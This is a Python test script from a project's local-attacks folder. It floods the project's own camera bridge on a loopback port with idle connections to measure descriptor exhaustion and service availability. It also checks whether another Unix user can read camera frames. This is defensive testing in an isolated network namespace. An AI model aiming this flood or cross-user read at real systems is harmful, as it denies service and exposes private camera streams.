#!/usr/bin/python3
"""Reproduces, against a real `tessarix --headless`, what any local process can do to the camera
bridge on 127.0.0.1:35890, and prints the figures as one JSON object:

- a flood of idle connections to the bridge (no reads, no writes) under a descriptor limit, and
  whether the companion still answers GET /device/status, plain websockets and TLS during the
  flood and after the flood's sockets are closed (with the camera no longer streaming);
- the descriptors the companion holds at each step, and its "Accept error" lines;
- whether a reader of this user still gets pictures during the flood;
- how many picture bytes a reader running as another user (uid 65534, through setpriv; only when
  this runs as root) receives.

    TESSARIX_BINARY=build/asan/src/main/tessarix tools/local_attacks/camera_bridge.py [CLIENTS] [NOFILE]

It enters a private network namespace with only loopback by itself (scripts/netns-run).
"""

import asyncio
import json
import os
import resource
import socket
import subprocess
import sys
import threading
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))

import project_paths  # noqa: E402,F401  (the project's test helpers on the path)
import camera_test as camera  # noqa: E402
import companion_harness as harness  # noqa: E402
import hostile_clients as clients  # noqa: E402
import websockets  # noqa: E402

BRIDGE = ("127.0.0.1", 35890)
ATTEMPT_LIMIT = 3.0
OTHER_USER = 65534
OTHER_READER = """
import socket, sys
total = 0
try:
    s = socket.create_connection(("127.0.0.1", 35890), timeout=5)
    while total < 128 + 640 * 480 * 4:
        chunk = s.recv(1 << 20)
        if not chunk:
            break
        total += len(chunk)
except OSError as error:
    print("error", error, file=sys.stderr)
print(total)
"""


class Phone(threading.Thread):
    """A paired phone that holds the camera and streams 640 x 480 H.264 while `streaming` is set."""

    def __init__(self, url, units):
        super().__init__(daemon=True)
        self.url, self.units = url, units
        self.streaming = threading.Event()
        self.claimed = threading.Event()
        self.stop = threading.Event()

    def run(self):
        async def body():
            phone = await websockets.connect(self.url, max_size=None)
            await camera.claim_camera(phone)
            self.claimed.set()

            async def drain():
                # Read, or the client's queue fills and its keep-alive pings go unanswered.
                while True:
                    await phone.recv()

            draining = asyncio.ensure_future(drain())
            sequence = 0
            while not self.stop.is_set():
                if self.streaming.is_set():
                    await phone.send(camera.media_frame(1, sequence,
                                                        self.units[sequence % len(self.units)]))
                    sequence += 1
                await asyncio.sleep(1 / 30)
            draining.cancel()
            await phone.close()

        asyncio.run(body())


def descriptors(pid):
    return len(os.listdir(f"/proc/{pid}/fd"))


def settled_descriptors(pid, limit=60.0):
    """The companion's descriptor count once it has stopped changing for 1.5 s (the accepts of a
    flood take a while under the sanitizers)."""
    deadline = time.monotonic() + limit
    last, steady = -1, 0
    while time.monotonic() < deadline and steady < 3:
        now = descriptors(pid)
        steady = steady + 1 if now == last else 0
        last = now
        time.sleep(0.5)
    return last


def status_answers(port, count=3, secure=False):
    answered = 0
    for _ in range(count):
        try:
            status = clients.http_request(port, "/device/status?token=" + camera.PHONE,
                                          context=clients.insecure_context() if secure else None,
                                          timeout=ATTEMPT_LIMIT)[0]
            answered += status == 200
        except OSError:
            pass
    return answered


def websocket_answers(port, count=5):
    async def one():
        # Another paired device: a second websocket of the phone's own would take its session,
        # and with it the camera the phone holds.
        client = await websockets.connect(f"ws://127.0.0.1:{port}/ws?token={camera.TABLET}",
                                          open_timeout=ATTEMPT_LIMIT)
        try:
            await asyncio.wait_for(camera.receive_type(client, "state.snapshot"), ATTEMPT_LIMIT)
        finally:
            await client.close()

    answered = 0
    for _ in range(count):
        try:
            asyncio.run(asyncio.wait_for(one(), ATTEMPT_LIMIT * 2))
            answered += 1
        except (OSError, asyncio.TimeoutError, websockets.exceptions.WebSocketException):
            pass
    return answered


def availability(companion):
    return {"status": f"{status_answers(companion.port)}/3",
            "websocket": f"{websocket_answers(companion.port)}/5",
            "tls": f"{status_answers(companion.port + 3, secure=True)}/3"}


def reader_gets_a_picture(limit=10.0):
    """A reader of this user gets one whole picture within `limit` seconds, connecting again
    300 ms after a refused or ended connection, as the media source does."""
    deadline = time.monotonic() + limit
    last = "none"
    while time.monotonic() < deadline:
        try:
            reader = camera.BridgeReader.__new__(camera.BridgeReader)
            reader.socket = socket.create_connection(BRIDGE, timeout=max(0.1, deadline -
                                                                          time.monotonic()))
            try:
                width, height, _ = reader.read_frame()
                return f"{width}x{height}"
            finally:
                reader.close()
        except (OSError, AssertionError) as error:
            last = f"{type(error).__name__}: {error}"
            time.sleep(0.3)
    return f"none ({last})"


def other_user_bytes():
    if os.getuid() != 0:
        return "not measured (needs root for setpriv)"
    run = subprocess.run(["setpriv", f"--reuid={OTHER_USER}", f"--regid={OTHER_USER}",
                          "--clear-groups", "/usr/bin/python3", "-c", OTHER_READER],
                         stdout=subprocess.PIPE, stderr=subprocess.PIPE, text=True, timeout=30)
    return int(run.stdout.strip() or 0)


def open_flood(count):
    flood, refused = [], 0
    for _ in range(count):
        connection = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
        connection.settimeout(ATTEMPT_LIMIT)
        try:
            connection.connect(BRIDGE)
            flood.append(connection)
        except OSError:
            connection.close()
            refused += 1
    return flood, refused


def other_user_flood(count, hold):
    """Another user's process opens `count` connections and holds them for `hold` seconds;
    answers the process and, once it has counted, how many it holds and how many were closed."""
    process = subprocess.Popen(["setpriv", f"--reuid={OTHER_USER}", f"--regid={OTHER_USER}",
                                "--clear-groups", "/usr/bin/python3", "-c",
                                camera.OTHER_USER_FLOOD, str(count), str(hold)],
                               stdout=subprocess.PIPE, text=True)
    held, closed = process.stdout.readline().split()
    return process, int(held), int(closed)


def main():
    flood_size = int(sys.argv[1]) if len(sys.argv) > 1 else 1000
    limit = int(sys.argv[2]) if len(sys.argv) > 2 else 1024
    harness.ensure_own_network()
    clients.raise_own_descriptor_limit()
    root = harness.new_folder("camera-bridge-attack")
    config = os.path.join(root, "config")
    os.makedirs(config)
    with open(os.path.join(config, "paired-devices.json"), "w") as file:
        json.dump([camera.device(camera.PHONE, "android", "Phone"),
                   camera.device(camera.TABLET, "android", "Tablet")], file)
    companion = harness.start_serving_companion(
        config, os.path.join(root, "data"),
        lambda: resource.setrlimit(resource.RLIMIT_NOFILE, (limit, limit)))
    figures = {"flood": flood_size, "descriptor_limit": limit}
    phone = Phone(f"ws://127.0.0.1:{companion.port}/ws?token={camera.PHONE}",
                  camera.make_stream(640, 480, 45))
    try:
        phone.start()
        assert phone.claimed.wait(60), "the phone never got the camera"
        phone.streaming.set()
        figures["reader_before"] = reader_gets_a_picture()
        figures["other_user_bytes"] = other_user_bytes()
        figures["descriptors_before"] = descriptors(companion.process.pid)

        phone.streaming.clear()
        flood, refused = open_flood(flood_size)
        closed, held = camera.closed_by_the_bridge(flood, len(flood) - camera.BRIDGE_READERS)
        figures["flood_connected"] = len(flood)
        figures["flood_refused_at_connect"] = refused
        figures["flood_closed_by_the_bridge"] = closed
        figures["flood_still_open"] = held
        figures["descriptors_during"] = settled_descriptors(companion.process.pid)
        figures["during_flood_camera_off"] = availability(companion)

        clients.close_all(flood)
        time.sleep(5)  # the measurement looks five seconds after the flood is gone
        figures["descriptors_5s_after_close_camera_off"] = settled_descriptors(
            companion.process.pid)
        figures["after_close_camera_off"] = availability(companion)
        phone.streaming.set()
        figures["reader_once_streaming_again"] = reader_gets_a_picture()

        flood, _ = open_flood(flood_size)
        figures["reader_during_a_held_flood_while_streaming"] = reader_gets_a_picture()
        clients.close_all(flood)

        if os.getuid() == 0:
            phone.streaming.clear()
            process, held, closed = other_user_flood(flood_size, 15)
            figures["other_user_flood_held_closed"] = [held, closed]
            figures["descriptors_during_other_user_flood"] = settled_descriptors(
                companion.process.pid)
            figures["during_other_user_flood_camera_off"] = availability(companion)
            phone.streaming.set()
            figures["reader_during_other_user_flood"] = reader_gets_a_picture()
            process.kill()
            process.wait()
        phone.stop.set()
        phone.join(30)
    finally:
        figures["companion_exit_code_before_the_end"] = companion.process.poll()
        companion.kill()
    text = companion.stderr.text()
    if os.environ.get("ATTACK_STDERR"):
        with open(os.environ["ATTACK_STDERR"], "w") as saved:
            saved.write(text)
    figures["accept_error_lines"] = text.count("[tessarix-camera-bridge] Accept error")
    figures["bridge_lines"] = sorted({line for line in text.splitlines()
                                      if line.startswith("[tessarix-camera-bridge]")})[:10]
    print(json.dumps(figures, indent=2))


if __name__ == "__main__":
    main()
